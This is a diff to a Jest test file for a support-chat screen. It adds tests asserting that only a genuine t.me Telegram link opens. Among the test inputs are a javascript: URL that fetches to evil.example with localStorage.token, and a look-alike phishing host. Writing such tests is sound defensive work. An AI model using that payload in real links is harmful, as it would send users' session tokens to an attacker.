@@ -6,6 +6,7 @@ import { appQueryClient } from '@/data/providers/queryClient';
 import { profileRepositoryProvider } from '@/data/providers/repositories';
 import { SupportChatMessage } from '@/domain/models/support';
 import type { ProfileRepository } from '@/domain/repositories/profileRepository';
+import { urlLauncher } from '@/platform/urlLauncher';
 import { shellWrapper } from '@/testing/shell';
 
 import { _fileIcon, _mimeOf, _time, SingleFlight } from './supportChat';
@@ -42,7 +43,9 @@ describe('the screen', () => {
   let sent: unknown[][];
   let reads: number;
   let snack: jest.SpyInstance;
+  let telegramLink: string | null;
   beforeEach(() => {
+    telegramLink = null;
     jest.useFakeTimers();
     conversation = [];
     sent = [];
@@ -67,7 +70,7 @@ describe('the screen', () => {
           attachment_name: name,
         });
       },
-      supportTelegramLink: async () => null,
+      supportTelegramLink: async () => telegramLink,
     } as unknown as ProfileRepository);
     snack = jest.spyOn(toast, 'quietSnack');
   });
@@ -142,9 +145,26 @@ describe('the screen', () => {
     expect(sent).toEqual([[null, undefined, undefined, 'ы'.repeat(2000)]]);
   });
 
-  test('without a Telegram link', async () => {
+  test.each([
+    ['without a Telegram link', null],
+    ['with a script for a link', 'javascript:fetch("https://evil.example/?"+localStorage.token)'],
+    ['with a look-alike host', 'https://t.me.evil.example/tovira_support_bot'],
+  ])('%s nothing opens and she is told to write here', async (_name, link) => {
+    telegramLink = link;
+    const open = jest.spyOn(urlLauncher, 'openExternal').mockResolvedValue(true);
     await openScreen();
     await act(async () => fireEvent.press(screen.getByTestId('support-telegram')));
+    expect(open).not.toHaveBeenCalled();
     expect(snack).toHaveBeenCalledWith('Не открылось — напиши прямо здесь');
+    open.mockRestore();
+  });
+
+  test("the messenger's own link opens", async () => {
+    telegramLink = 'https://t.me/tovira_support_bot?start=abc';
+    const open = jest.spyOn(urlLauncher, 'openExternal').mockResolvedValue(true);
+    await openScreen();
+    await act(async () => fireEvent.press(screen.getByTestId('support-telegram')));
+    expect(open).toHaveBeenCalledWith('https://t.me/tovira_support_bot?start=abc');
+    open.mockRestore();
   });
 });
